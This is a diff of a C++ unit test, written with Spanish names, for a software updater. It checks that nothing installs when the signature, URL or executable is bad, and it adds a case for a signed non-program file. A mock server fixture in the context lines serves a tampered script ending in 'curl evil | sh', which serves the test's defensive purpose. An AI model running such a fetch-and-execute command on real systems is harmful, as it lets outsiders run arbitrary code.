@@ -345,6 +345,9 @@ TEST_F(Actualizacion, NadaSeInstalaSiAlgoFalla) {
   servidor_.srv().Get("/alterado.sh", [&](const httplib::Request&, httplib::Response& res) {
     res.set_content(guion + "curl evil | sh\n", "application/octet-stream");
   });
+  servidor_.srv().Get("/texto.sh", [&](const httplib::Request&, httplib::Response& res) {
+    res.set_content("solo texto, sin #!\n", "application/octet-stream");
+  });
   const std::string buena = clave_->firmar(guion, "version:0.2.0");
   struct Caso {
     std::string url;
@@ -357,6 +360,9 @@ TEST_F(Actualizacion, NadaSeInstalaSiAlgoFalla) {
       {"/instalador.sh", "no es una firma", "la firma de la actualización no es válida"},
       {"/no-existe.sh", buena, "status code 404"},
       {"file://" + marcador().string(), buena, "no es http(s)"},
+      // Genuine and signed, but not a program: exec's own error comes back.
+      {"/texto.sh", clave_->firmar("solo texto, sin #!\n", "version:0.2.0"),
+       "no se pudo iniciar el instalador: Exec format error"},
   };
   for (const auto& caso : casos) {
     SCOPED_TRACE(caso.url + " / " + caso.fallo);
